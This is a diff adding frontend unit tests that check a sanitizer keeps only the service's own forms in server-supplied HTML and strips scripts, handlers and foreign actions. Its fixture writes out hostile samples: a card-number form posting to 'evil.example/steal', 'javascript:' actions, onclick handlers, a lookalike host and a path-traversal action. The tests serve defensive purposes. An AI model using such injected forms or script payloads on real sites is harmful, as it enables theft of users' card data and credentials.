@@ -2,9 +2,12 @@
 import { beforeAll, describe, expect, it, vi } from 'vitest';
 import { Scope } from './scope.ts';
 import {
+  formFields,
+  handleServerForms,
   handleServerLinks,
   safeUrl,
   sanitizeServerHtml,
+  servicePath,
   setServerOrigins,
   showServerHtml,
 } from './serverHtml.ts';
@@ -105,5 +108,113 @@ describe('server HTML is shown, never run', () => {
 
   it('returns an empty fragment for an empty page', () => {
     expect(sanitizeServerHtml('').childNodes.length).toBe(0);
+  });
+});
+
+describe('the content view keeps the service’s own forms', () => {
+  const RATING = `
+    <form id="rate" action="/appcontent/client/ratings.php" method="get" target="_top">
+      <label>Stars <select name="stars"><option value="4">4</option><option value="5" selected>5</option></select></label>
+      <textarea name="comment">Good driver</textarea>
+      <input type="hidden" name="journey" value="88">
+      <input type="password" name="pin">
+      <input type="file" name="upload">
+      <input type="image" src="https://kivaride.example/send.png">
+      <input name="elements" value="x">
+      <button type="submit" name="send" value="yes" onclick="window.ran = 1">Send</button>
+    </form>
+    <form id="away" action="https://evil.example/steal"><p>Card number</p><input name="card"></form>
+    <form id="bare"><input name="nothing"></form>
+    <form id="js" action="javascript:window.ran=1"><input name="x"></form>
+    <input id="stray" name="stray">
+    <script>window.ran = 1</script>`;
+
+  const shown = (html: string, serviceForms: boolean) => {
+    const view = document.createElement('div');
+    document.body.append(view);
+    showServerHtml(view, html, { serviceForms });
+    return { view, root: view.querySelector('.server-html')!.shadowRoot! };
+  };
+
+  it('keeps a form under ServerBase with its controls, and nothing that runs', () => {
+    const { root } = shown(RATING, true);
+    const form = root.querySelector('form')!;
+    expect(form.id).toBe('rate');
+    expect(form.getAttribute('action')).toBe('https://service.test/appcontent/client/ratings.php');
+    expect(form.hasAttribute('target')).toBe(false);
+    expect([...form.querySelectorAll('[name]')].map((e) => e.getAttribute('name'))).toEqual([
+      'stars',
+      'comment',
+      'journey',
+      'elements',
+      'send',
+    ]);
+    expect(
+      root.querySelector('script, [onclick], input[type=password], input[type=file]'),
+    ).toBeNull();
+    expect(root.innerHTML).not.toMatch(/onclick|javascript:/);
+  });
+
+  it('drops forms that lie elsewhere or name no action, and every control outside a kept form', () => {
+    const { root } = shown(RATING, true);
+    expect(root.querySelectorAll('form')).toHaveLength(1);
+    expect(root.querySelector('[name=card], [name=nothing], [name=x], #stray')).toBeNull();
+    // The text of a dropped form stays, as in the plain mode.
+    expect(root.textContent).toContain('Card number');
+  });
+
+  it('keeps no form at all outside the content view’s mode', () => {
+    const { root } = shown(RATING, false);
+    expect(root.querySelector('form, input, select, textarea, button')).toBeNull();
+  });
+
+  it.each([
+    ['/appcontent/client/ratings.php', '/appcontent/client/ratings.php'],
+    ['https://service.test/db/rate.php?old=1#top', '/db/rate.php'],
+    ['https://service.test.evil.example/db/rate.php', undefined],
+    ['https://media.test/db/rate.php', undefined],
+    ['/../../x.php', '/x.php'],
+    ['', undefined],
+    [null, undefined],
+  ])('the action %j submits to %j', (action, path) => {
+    expect(servicePath(action)).toBe(path);
+  });
+
+  it('hands a submission to the app as a GET of the form’s fields, the pressed button included', () => {
+    const { view, root } = shown(RATING, true);
+    const scope = new Scope();
+    const onSubmit = vi.fn();
+    handleServerForms(scope, view, onSubmit);
+    const button = root.querySelector('button')!;
+    const event = new SubmitEvent('submit', { bubbles: true, cancelable: true, submitter: button });
+    root.querySelector('form')!.dispatchEvent(event);
+    expect(event.defaultPrevented).toBe(true);
+    expect(onSubmit).toHaveBeenCalledWith({
+      path: '/appcontent/client/ratings.php',
+      params: [
+        ['stars', '5'],
+        ['comment', 'Good driver'],
+        ['journey', '88'],
+        ['elements', 'x'],
+        ['send', 'yes'],
+      ],
+    });
+    expect(ran()).toBe(0);
+    scope.dispose();
+  });
+
+  it('reads the fields in the form’s order', () => {
+    const form = document.createElement('form');
+    form.innerHTML =
+      '<input name="a" value="1"><input type="checkbox" name="c" value="on"><input type="radio" name="r" value="x" checked><button name="go" value="1">Go</button>';
+    expect(formFields(form, null)).toEqual([
+      ['a', '1'],
+      ['r', 'x'],
+    ]);
+    expect(formFields(form, form.querySelector('button'))).toEqual([
+      ['a', '1'],
+      ['r', 'x'],
+      ['go', '1'],
+    ]);
   });
 });
